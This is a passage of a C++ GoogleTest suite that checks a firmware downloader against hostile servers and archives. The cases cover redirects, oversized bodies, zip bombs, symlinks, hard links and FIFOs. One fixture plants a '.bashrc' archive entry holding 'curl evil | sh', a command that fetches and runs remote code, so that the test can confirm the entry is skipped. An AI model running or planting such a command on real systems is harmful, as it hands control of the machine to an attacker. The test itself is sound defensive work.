// Both fetchers against hostile and broken servers, archives and working
// directories, in one table: for each case the fetch's result, its reason
// with the details that name it, and everything the working directory holds
// afterwards (names, sizes, digests). No case may lose a good file.

#include <gtest/gtest.h>

#include <signal.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

#include <atomic>
#include <cerrno>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <map>
#include <memory>
#include <optional>
#include <sstream>
#include <string>
#include <vector>

#include <curl/curl.h>

#include "CurlRecorder.h"
#include "FileFixtures.h"
#include "FirmwareCatalogue.h"
#include "FirmwareDownloader.h"
#include "FlatExtraction.h"
#include "LoopbackServers.h"
#include "TempDir.h"
#include "WithoutRoot.h"
#include "ZipFixtures.h"

namespace vantrel::test {
namespace {

namespace fs = std::filesystem;

const FirmwareEntry& kHavoc = FirmwareCatalogue::Entry(0);
const FirmwareEntry& kRelease = FirmwareCatalogue::Entry(2);
const std::string kHavocFile = "portapack-h1-havoc.bin";
const std::string kReleaseFile = "portapack-h1-firmware.bin";
const std::string kArchiveFile = "portapack-h1-firmware-20190405.zip";

const std::string kNewImage = ImageBytes(5000, 1);
const std::string kOldImage = ImageBytes(4000, 2);
const std::string kVerifiedHavoc = ImageBytes(300 * 1024, 4);  // another row's good image
const std::string kFakeHavoc = ImageBytes(40, 5);
const std::string kOldArchive = MakeZip({{kReleaseFile, kOldImage}});
const std::string kPage =
    "<html><head><title>404 Not Found</title></head><body><h1>Not Found</h1></body></html>\n";

std::string Label(const std::string& bytes) {
    if (bytes == kNewImage) return "new image";
    if (bytes == kOldImage) return "old image";
    if (bytes == kVerifiedHavoc) return "verified havoc image";
    if (bytes == kOldArchive) return "old archive";
    if (bytes.size() < 40) return "\"" + bytes + "\"";
    return std::to_string(bytes.size()) + " bytes, md5 " + Md5Hex(bytes);
}

using Contents = std::map<std::string, std::string>;  // name -> Label

// Entry data sets, patched where a zip writer would not go.
constexpr std::uint16_t kUnknownMethod = 99;
constexpr std::size_t kLocalMethod = 8;
constexpr std::size_t kCentralMethod = 10;

void PatchLe16(std::string& bytes, std::size_t offset, std::uint16_t value) {
    bytes.at(offset) = static_cast<char>(value & 0xff);
    bytes.at(offset + 1) = static_cast<char>(value >> 8);
}

// The `n`th entry of the archive with compression method 99, which no reader knows.
std::string WithUnknownMethod(std::string zip, int n) {
    PatchLe16(zip, LocalHeaderOffset(zip, n) + kLocalMethod, kUnknownMethod);
    PatchLe16(zip, CentralRecordOffset(zip, n) + kCentralMethod, kUnknownMethod);
    return zip;
}

// The `n`th entry of the archive recording `size` bytes.
std::string Recording(std::string zip, int n, std::uint32_t size) {
    PatchLe32(zip, LocalHeaderOffset(zip, n) + kLocalUncompressedSize, size);
    PatchLe32(zip, CentralRecordOffset(zip, n) + kCentralUncompressedSize, size);
    return zip;
}

// A 200 answer without a length that streams zeros until the client hangs up
// or `cap` bytes went out, counting what it sent.
RequestHandler EndlessBody(std::shared_ptr<std::atomic<std::size_t>> sent, std::size_t cap) {
    return [sent, cap](const httplib::Request&, httplib::Response& response) {
        response.set_chunked_content_provider(
            "application/octet-stream", [sent, cap](std::size_t, httplib::DataSink& sink) {
                static const std::string block(64 * 1024, '\0');
                if (*sent >= cap) {
                    sink.done();
                    return true;
                }
                if (!sink.write(block.data(), block.size())) return false;
                *sent += block.size();
                return true;
            });
    };
}

// A 200 answer that announces `length` bytes and never sends them.
RequestHandler Announcing(std::uint64_t length) {
    return [length](const httplib::Request&, httplib::Response& response) {
        response.set_content_provider(static_cast<std::size_t>(length), "application/octet-stream",
                                      [](std::size_t, std::size_t, httplib::DataSink&) {
                                          return false;
                                      });
    };
}

// How the fetch runs: in this process, or in a child that becomes "nobody"
// (so that permissions hold for root too), optionally with a file-size limit
// that makes every write past it fail as on a full disk.
enum class Run { InProcess, AsUser, AsUserWithFileSizeLimit };

class HostileFetch;

struct HostileCase {
    const char* name;
    int row;
    Run run;
    std::function<void(HostileFetch&)> arrange;
    bool fetched;
    FetchFailure reason;
    std::function<void(const FetchOutcome&, HostileFetch&)> details;
    Contents after;
};

void PrintTo(const HostileCase& c, std::ostream* os) { *os << c.name; }

// The fields of an outcome that a child can send back, one per line.
std::string Serialise(const FetchOutcome& o) {
    std::ostringstream out;
    out << static_cast<int>(o.failure) << '\n'
        << o.file << '\n'
        << o.curl_code << '\n'
        << o.http_status << '\n'
        << o.size_limit << '\n'
        << o.error_number << '\n'
        << o.rewritten_in_place << '\n'
        << static_cast<int>(o.file_kind) << '\n'
        << o.hard_linked << '\n';
    for (const auto& entry : o.skipped_entries)
        out << entry.name << '\t' << static_cast<int>(entry.reason) << '\t' << entry.error_number
            << '\n';
    return out.str();
}

FetchOutcome Deserialise(const std::string& text) {
    std::istringstream in(text);
    FetchOutcome o;
    std::string line;
    int failure = 0;
    in >> failure;
    std::getline(in, line);
    std::getline(in, o.file);
    int kind = 0;
    in >> o.curl_code >> o.http_status >> o.size_limit >> o.error_number >> o.rewritten_in_place >>
        kind >> o.hard_linked;
    o.file_kind = static_cast<FileKind>(kind);
    std::getline(in, line);
    o.failure = static_cast<FetchFailure>(failure);
    while (std::getline(in, line)) {
        std::istringstream fields(line);
        SkippedEntry entry;
        int reason = 0;
        std::getline(fields, entry.name, '\t');
        fields >> reason >> entry.error_number;
        entry.reason = static_cast<EntrySkip>(reason);
        o.skipped_entries.push_back(entry);
    }
    return o;
}

class HostileFetch : public ::testing::TestWithParam<HostileCase> {
public:
    HostileFetch() {
        m_dir.Enter();
        // Where the fetch may put temporary files of its own; open to the
        // child's user, and checked for leftovers.
        fs::permissions(m_scratch.Path(), fs::perms::all | fs::perms::sticky_bit);
        const char* previous = std::getenv("TMPDIR");
        if (previous) m_previousTmpdir = previous;
        ::setenv("TMPDIR", m_scratch.Path().c_str(), 1);
        m_https.Certificate().WritePem(m_trust.File("trusted.pem"));
        m_recorder.TrustCertificateFile(m_trust.File("trusted.pem"));
        settings = {m_maker.BaseUrl(), m_release.BaseUrl(), "maker.test", "release.test",
                    Md5Hex(kNewImage)};
    }
    ~HostileFetch() override {
        ::chmod(m_dir.Path().c_str(), 0700);
        if (m_previousTmpdir)
            ::setenv("TMPDIR", m_previousTmpdir->c_str(), 1);
        else
            ::unsetenv("TMPDIR");
    }

    std::string Local(const std::string& name) const { return m_dir.File(name); }
    void Write(const std::string& name, const std::string& bytes, mode_t mode = 0666) {
        WriteText(Local(name), bytes);
        ::chmod(Local(name).c_str(), mode);
    }
    void DirectoryMode(mode_t mode) { ::chmod(m_dir.Path().c_str(), mode); }

    // The maker row served right: its digest and image.
    void ServeHavoc(const std::string& image = kNewImage) {
        m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
        m_maker.Serve(kHavoc.download_path, image);
    }
    void ServeArchive(const std::string& zip) {
        served = zip;
        m_release.Serve(kRelease.download_path, zip);
    }

    // A FIFO is named, not read: reading it would wait for a writer.
    Contents DirectoryContents() const {
        Contents contents;
        for (const auto& name : Listing(m_dir.Path())) {
            const auto status = fs::symlink_status(Local(name));
            if (fs::is_symlink(status))
                contents[name] = "symbolic link";
            else if (fs::is_fifo(status))
                contents[name] = "FIFO";
            else if (fs::is_directory(status))
                contents[name] = "directory";
            else
                contents[name] = Label(ReadText(Local(name)));
        }
        return contents;
    }
    // A file outside the working directory that the fetch's user may write.
    std::string Outside(const std::string& bytes) {
        ::chmod(m_outside.Path().c_str(), 0755);
        const std::string path = m_outside.File("elsewhere.bin");
        WriteText(path, bytes);
        ::chmod(path.c_str(), 0666);
        return path;
    }

    TempDir m_dir;
    TempDir m_scratch;
    TempDir m_trust;
    TempDir m_outside;
    std::optional<std::string> m_previousTmpdir;
    HttpServer m_maker;
    HttpServer m_release;
    HttpsServer m_https;         // its certificate is trusted; URLs must name localhost
    HttpsServer m_untrusted;     // its certificate is not
    CurlRecorder m_recorder;
    std::shared_ptr<std::atomic<std::size_t>> m_sent = std::make_shared<std::atomic<std::size_t>>(0);
    ServerSettings settings;
    std::string served;  // the archive that ServeArchive serves
};

const auto kNoDetails = [](const FetchOutcome&, HostileFetch&) {};

const HostileCase kHostileCases[] = {
    // ------------------------------------------------ what an archive holds
    {"ArchiveWithHiddenAndForeignEntries", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kVerifiedHavoc);
         t.ServeArchive(MakeZip({{".bashrc", "curl evil | sh"},
                                 {"README.txt", "read me"},
                                 {"extras/" + kHavocFile, kFakeHavoc},
                                 {"firmware/" + kReleaseFile, kNewImage}}));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{".bashrc", EntrySkip::HiddenName},
                                              {"extras/" + kHavocFile, EntrySkip::ReservedName}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "new image"}, {"README.txt", "\"read me\""},
      {kHavocFile, "verified havoc image"}}},
    {"EntryWithUnknownCompressionKeepsTheFileOfItsName", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write("notes.txt", "kept");
         t.ServeArchive(WithUnknownMethod(
             MakeZip({{"notes.txt", "replacement notes"}, {kReleaseFile, kNewImage}}), 0));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{"notes.txt", EntrySkip::Unreadable}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "new image"}, {"notes.txt", "\"kept\""}}},
    {"ImageWithUnknownCompression", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.ServeArchive(WithUnknownMethod(MakeZip({{kReleaseFile, kNewImage}, {"a.txt", "a"}}), 0));
     },
     false, FetchFailure::ImageNotInArchive,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.file, kArchiveFile);
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{kReleaseFile, EntrySkip::Unreadable}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "old image"}}},
    {"ImageThatDoesNotVerifyUnpacksNothing", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.ServeArchive(MakeZip({{".bashrc", "x"}, {"README.txt", "r"}, {kReleaseFile, kFakeHavoc}}));
     },
     false, FetchFailure::DigestMismatch,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.file, kReleaseFile);
         EXPECT_EQ(o.expected_digest, Md5Hex(kNewImage));
         EXPECT_EQ(o.computed_digest, Md5Hex(kFakeHavoc));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "old image"}}},
    {"ArchiveWithoutTheImage", 2, Run::InProcess,
     [](HostileFetch& t) { t.ServeArchive(MakeZip({{"README.txt", "r"}})); }, false,
     FetchFailure::ImageNotInArchive,
     [](const FetchOutcome& o, HostileFetch&) { EXPECT_TRUE(o.skipped_entries.empty()); },
     {{kArchiveFile, "served"}}},
    {"DownloadThatIsNotAZipArchive", 2, Run::InProcess,
     [](HostileFetch& t) { t.ServeArchive("<html>Moved to our new site</html>"); }, false,
     FetchFailure::ArchiveUnreadable,
     [](const FetchOutcome& o, HostileFetch&) { EXPECT_EQ(o.file, kArchiveFile); },
     {{kArchiveFile, "\"<html>Moved to our new site</html>\""}}},

    // ---------------------------------------------------- memory and disk
    // 65 MiB of zeros deflate to about 65 KiB.
    {"EntryInflatingPastSixtyFourMiB", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.ServeArchive(MakeZip({{"bomb.bin", std::string(65u << 20, '\0')},
                                 {kReleaseFile, kNewImage}}));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{"bomb.bin", EntrySkip::TooLarge}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "new image"}}},
    // minizip gives no more than an entry records; what it gives then fails
    // the CRC, and is not kept either.
    {"EntryRecordingLessThanItInflatesTo", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.ServeArchive(Recording(
             MakeZip({{"bomb.bin", std::string(65u << 20, '\0')}, {kReleaseFile, kNewImage}}), 0,
             1000));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.skipped_entries, (std::vector<SkippedEntry>{{"bomb.bin", EntrySkip::Damaged}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "new image"}}},
    {"EntryRecordingTwoGiB", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write("big.bin", "kept");
         t.ServeArchive(
             Recording(MakeZip({{"big.bin", "small"}, {kReleaseFile, kNewImage}}), 0, 0x80000000u));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{"big.bin", EntrySkip::TooLarge}}));
     },
     {{kArchiveFile, "served"}, {kReleaseFile, "new image"}, {"big.bin", "\"kept\""}}},

    // ------------------------------------------------------------ redirects
    {"ReleaseRedirectFromHttpsToHttp", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.Write(kArchiveFile, kOldArchive);
         t.settings.release_server_base = "https://localhost:" + std::to_string(t.m_https.Port());
         t.m_https.Redirect(kRelease.download_path, t.m_release.Url("/release.zip"));
         t.m_release.Serve("/release.zip", MakeZip({{kReleaseFile, kNewImage}}));
     },
     false, FetchFailure::ImageTransfer,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.curl_code, CURLE_UNSUPPORTED_PROTOCOL);
         EXPECT_FALSE(o.curl_text.empty());
         EXPECT_EQ(o.file, kArchiveFile);
         EXPECT_EQ(t.m_release.RequestCount(), 0u) << "the plain-http target was requested";
     },
     {{kArchiveFile, "old archive"}, {kReleaseFile, "old image"}}},
    {"EndlessRedirects", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.m_release.Redirect(kRelease.download_path, "/hop/0");
         for (int i = 0; i < 100; ++i)
             t.m_release.Redirect("/hop/" + std::to_string(i), "/hop/" + std::to_string(i + 1));
     },
     false, FetchFailure::ImageTransfer,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.curl_code, CURLE_TOO_MANY_REDIRECTS);
         EXPECT_EQ(t.m_release.RequestCount(), 11u);
     },
     {{kReleaseFile, "old image"}}},

    // --------------------------------------------------------- body limits
    {"ImageAnnouncingFiveGiB", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
         t.m_maker.Handle(kHavoc.download_path, Announcing(5ull << 30));
     },
     false, FetchFailure::SizeLimit,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.file, kHavocFile);
         EXPECT_EQ(o.size_limit, kMakerImageLimit);
     },
     {{kHavocFile, "old image"}}},
    {"ImageWithoutEnd", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
         t.m_maker.Handle(kHavoc.download_path, EndlessBody(t.m_sent, 64u << 20));
     },
     false, FetchFailure::SizeLimit,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.size_limit, kMakerImageLimit);
         EXPECT_LT(t.m_sent->load(), kMakerImageLimit + (8u << 20)) << "not cut off at the limit";
     },
     {{kHavocFile, "old image"}}},
    {"DigestAnnouncingOneHundredMB", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Handle(kHavoc.digest_path, Announcing(100'000'000));
         t.m_maker.Serve(kHavoc.download_path, kNewImage);
     },
     false, FetchFailure::SizeLimit,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.file, "havoc.md5");
         EXPECT_EQ(o.size_limit, kDigestTextLimit);
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {{kHavocFile, "old image"}}},
    {"DigestWithoutEnd", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.m_maker.Handle(kHavoc.digest_path, EndlessBody(t.m_sent, 64u << 20));
     },
     false, FetchFailure::SizeLimit,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.size_limit, kDigestTextLimit);
         EXPECT_LT(t.m_sent->load(), std::size_t{8} << 20) << "not cut off at the limit";
     },
     {}},
    {"ArchiveAnnouncingThreeHundredMiB", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.Write(kArchiveFile, kOldArchive);
         t.m_release.Handle(kRelease.download_path, Announcing(300u << 20));
     },
     false, FetchFailure::SizeLimit,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.file, kArchiveFile);
         EXPECT_EQ(o.size_limit, kReleaseArchiveLimit);
     },
     {{kArchiveFile, "old archive"}, {kReleaseFile, "old image"}}},

    // ----------------------------------------------- every failure its reason
    {"DigestNotFound", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, kPage, 404, "text/html");
         t.m_maker.Serve(kHavoc.download_path, kNewImage);
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.http_status, 404);
         EXPECT_EQ(o.file, "havoc.md5");
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {{kHavocFile, "old image"}}},
    {"ImageNotFound", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
         t.m_maker.Serve(kHavoc.download_path, kPage, 404, "text/html");
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.http_status, 404);
         EXPECT_EQ(o.file, kHavocFile);
     },
     {{kHavocFile, "old image"}}},
    // A redirect's own body is never the file, even one that would verify:
    // the maker's files are not followed, and a 3xx without a Location ends
    // the archive's redirects.
    {"ImageInARedirectsBody", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
         t.m_maker.Redirect(kHavoc.download_path, "/elsewhere.bin", 302, kNewImage);
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.http_status, 302);
         EXPECT_EQ(o.file, kHavocFile);
         EXPECT_FALSE(t.m_maker.WasRequested("/elsewhere.bin"));
     },
     {{kHavocFile, "old image"}}},
    {"DigestInARedirectsBody", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Redirect(kHavoc.digest_path, "/elsewhere.md5", 301, Md5Hex(kNewImage));
         t.m_maker.Serve(kHavoc.download_path, kNewImage);
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.http_status, 301);
         EXPECT_EQ(o.file, "havoc.md5");
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {{kHavocFile, "old image"}}},
    {"ArchiveInARedirectWithoutLocation", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kArchiveFile, kOldArchive);
         t.m_release.Serve(kRelease.download_path, MakeZip({{kReleaseFile, kNewImage}}), 303);
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.http_status, 303);
         EXPECT_EQ(o.file, kArchiveFile);
     },
     {{kArchiveFile, "old archive"}}},
    {"ArchiveServerError", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kArchiveFile, kOldArchive);
         t.m_release.Serve(kRelease.download_path, "busy", 503, "text/plain");
     },
     false, FetchFailure::HttpStatus,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.http_status, 503);
         EXPECT_EQ(o.file, kArchiveFile);
     },
     {{kArchiveFile, "old archive"}}},
    {"DigestOfAnotherImage", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.m_maker.Serve(kHavoc.digest_path, Md5Hex(kNewImage));
         t.m_maker.Serve(kHavoc.download_path, kFakeHavoc);
     },
     false, FetchFailure::DigestMismatch,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.file, kHavocFile);
         EXPECT_EQ(o.expected_digest, Md5Hex(kNewImage));
         EXPECT_EQ(o.computed_digest, Md5Hex(kFakeHavoc));
     },
     {{kHavocFile, "old image"}}},
    {"UnpinnedReleaseDigest", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.settings.release_image_md5.clear();
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}, {"README.txt", "r"}}));
     },
     false, FetchFailure::DigestNotPinned,
     [](const FetchOutcome& o, HostileFetch&) { EXPECT_EQ(o.file, kReleaseFile); },
     {{kArchiveFile, "served"}, {kReleaseFile, "old image"}}},
    {"UntrustedCertificate", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.settings.release_server_base =
             "https://localhost:" + std::to_string(t.m_untrusted.Port());
         t.m_untrusted.Serve(kRelease.download_path, MakeZip({{kReleaseFile, kNewImage}}));
     },
     false, FetchFailure::ImageTransfer,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.curl_code, CURLE_PEER_FAILED_VERIFICATION);
         EXPECT_NE(o.curl_text.find("certificate"), std::string::npos) << o.curl_text;
         EXPECT_EQ(t.m_untrusted.RequestCount(), 0u);
     },
     {{kReleaseFile, "old image"}}},
    {"MakerServerDown", 0, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         HttpServer gone;
         t.settings.maker_server_base = gone.BaseUrl();
     },
     false, FetchFailure::DigestTransfer,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.curl_code, CURLE_COULDNT_CONNECT);
         EXPECT_EQ(o.file, "havoc.md5");
     },
     {{kHavocFile, "old image"}}},
    // Past the file-size limit every write fails, as on a full disk.
    {"WriteFailsPartWay", 0, Run::AsUserWithFileSizeLimit,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.DirectoryMode(0777);
         t.ServeHavoc();
     },
     false, FetchFailure::WriteFailed,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_EQ(o.error_number, EFBIG);
         EXPECT_EQ(o.curl_code, CURLE_WRITE_ERROR);
     },
     {{kHavocFile, "old image"}}},

    // ------------------------------------------ a working directory read-only
    {"ReadOnlyDirectoryWritableStaleImage", 0, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.DirectoryMode(0555);
         t.ServeHavoc();
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) { EXPECT_TRUE(o.rewritten_in_place); },
     {{kHavocFile, "new image"}}},
    {"ReadOnlyDirectoryWritableStaleImageWrongDownload", 0, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage);
         t.DirectoryMode(0555);
         t.ServeHavoc(kFakeHavoc);
     },
     false, FetchFailure::DigestMismatch, kNoDetails, {{kHavocFile, "old image"}}},
    {"ReadOnlyDirectoryReadOnlyImage", 0, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage, 0444);
         t.DirectoryMode(0555);
         t.ServeHavoc();
     },
     false, FetchFailure::WorkingDirectory,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.error_number, EACCES);
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {{kHavocFile, "old image"}}},
    {"ReadOnlyDirectoryWithoutImage", 0, Run::AsUser,
     [](HostileFetch& t) {
         t.DirectoryMode(0555);
         t.ServeHavoc();
     },
     false, FetchFailure::WorkingDirectory,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.error_number, EACCES);
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {}},
    {"ReadOnlyDirectoryWritableStaleReleaseImage", 2, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.DirectoryMode(0555);
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}, {"README.txt", "r"}}));
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) {
         EXPECT_TRUE(o.rewritten_in_place);
         EXPECT_EQ(o.skipped_entries,
                   (std::vector<SkippedEntry>{{"README.txt", EntrySkip::WriteFailed, EACCES}}));
     },
     {{kReleaseFile, "new image"}}},
    // The old image is longer than the new one: the rewrite must cut its tail.
    {"ReadOnlyDirectoryLongerStaleImageIsCutToTheNewLength", 0, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kHavocFile, kOldImage + kOldImage);
         t.DirectoryMode(0555);
         t.ServeHavoc();
     },
     true, FetchFailure::None,
     [](const FetchOutcome& o, HostileFetch&) { EXPECT_TRUE(o.rewritten_in_place); },
     {{kHavocFile, "new image"}}},
    // A link in a folder that may not be written still points elsewhere:
    // rewriting through it would change a file outside the working directory.
    {"ReadOnlyDirectoryImageIsASymbolicLink", 0, Run::AsUser,
     [](HostileFetch& t) {
         ::symlink(t.Outside(kOldImage).c_str(), t.Local(kHavocFile).c_str());
         t.DirectoryMode(0555);
         t.ServeHavoc();
     },
     false, FetchFailure::UnsafeRewrite,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.file_kind, FileKind::SymbolicLink);
         EXPECT_FALSE(o.hard_linked);
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
         EXPECT_EQ(ReadText(t.m_outside.File("elsewhere.bin")), kOldImage);
     },
     {{kHavocFile, "symbolic link"}}},
    {"ReadOnlyDirectoryImageHasAnotherName", 2, Run::AsUser,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         ::link(t.Local(kReleaseFile).c_str(), t.m_outside.File("elsewhere.bin").c_str());
         ::chmod(t.m_outside.Path().c_str(), 0755);
         t.DirectoryMode(0555);
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}}));
     },
     false, FetchFailure::UnsafeRewrite,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_TRUE(o.hard_linked);
         EXPECT_EQ(t.m_release.RequestCount(), 0u);
         EXPECT_EQ(ReadText(t.m_outside.File("elsewhere.bin")), kOldImage);
     },
     {{kReleaseFile, "old image"}}},

    // ------------------------------------- names that are no regular file
    {"ImageNameIsAFifo", 0, Run::InProcess,
     [](HostileFetch& t) {
         ::mkfifo(t.Local(kHavocFile).c_str(), 0600);
         t.ServeHavoc();
     },
     false, FetchFailure::NotRegularFile,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.file_kind, FileKind::Fifo);
         EXPECT_EQ(o.local_path, t.Local(kHavocFile));
         EXPECT_FALSE(t.m_maker.WasRequested(kHavoc.download_path));
     },
     {{kHavocFile, "FIFO"}}},
    {"ImageNameIsADirectory", 2, Run::InProcess,
     [](HostileFetch& t) {
         fs::create_directory(t.Local(kReleaseFile));
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}}));
     },
     false, FetchFailure::NotRegularFile,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.file_kind, FileKind::Directory);
         EXPECT_EQ(t.m_release.RequestCount(), 0u);
     },
     {{kReleaseFile, "directory"}}},
    {"ArchiveNameIsAFifo", 2, Run::InProcess,
     [](HostileFetch& t) {
         ::mkfifo(t.Local(kArchiveFile).c_str(), 0600);
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}}));
     },
     false, FetchFailure::NotRegularFile,
     [](const FetchOutcome& o, HostileFetch& t) {
         EXPECT_EQ(o.file_kind, FileKind::Fifo);
         EXPECT_EQ(o.file, kArchiveFile);
         EXPECT_EQ(t.m_release.RequestCount(), 0u);
     },
     {{kArchiveFile, "FIFO"}}},
    {"ArchiveHoldsTheImageTwice", 2, Run::InProcess,
     [](HostileFetch& t) {
         t.Write(kReleaseFile, kOldImage);
         t.ServeArchive(MakeZip({{kReleaseFile, kNewImage}, {"copy/" + kReleaseFile, kFakeHavoc},
                                 {"README.txt", "r"}}));
     },
     false, FetchFailure::AmbiguousImage, kNoDetails,
     {{kArchiveFile, "served"}, {kReleaseFile, "old image"}}},
};

TEST_P(HostileFetch, FailsWithItsReasonOrSucceedsBoundedAndLosesNoGoodFile) {
    const HostileCase& c = GetParam();
    c.arrange(*this);
    const ServerSettings run = settings;

    FetchOutcome outcome;
    if (c.run == Run::InProcess) {
        outcome = CFirmwareDownloader().FetchRowOutcome(c.row, run);
    } else {
        const bool limitFileSize = c.run == Run::AsUserWithFileSizeLimit;
        const auto answer = RunWithoutRootFor([&] {
            if (limitFileSize) {
                ::signal(SIGXFSZ, SIG_IGN);
                rlimit limit{2048, 2048};
                ::setrlimit(RLIMIT_FSIZE, &limit);
            }
            return Serialise(CFirmwareDownloader().FetchRowOutcome(c.row, run));
        });
        if (!answer) GTEST_SKIP() << "cannot run the fetch as a user other than root";
        outcome = Deserialise(*answer);
    }

    EXPECT_EQ(outcome.Succeeded(), c.fetched);
    EXPECT_EQ(static_cast<int>(outcome.failure), static_cast<int>(c.reason));
    c.details(outcome, *this);

    Contents expected = c.after;
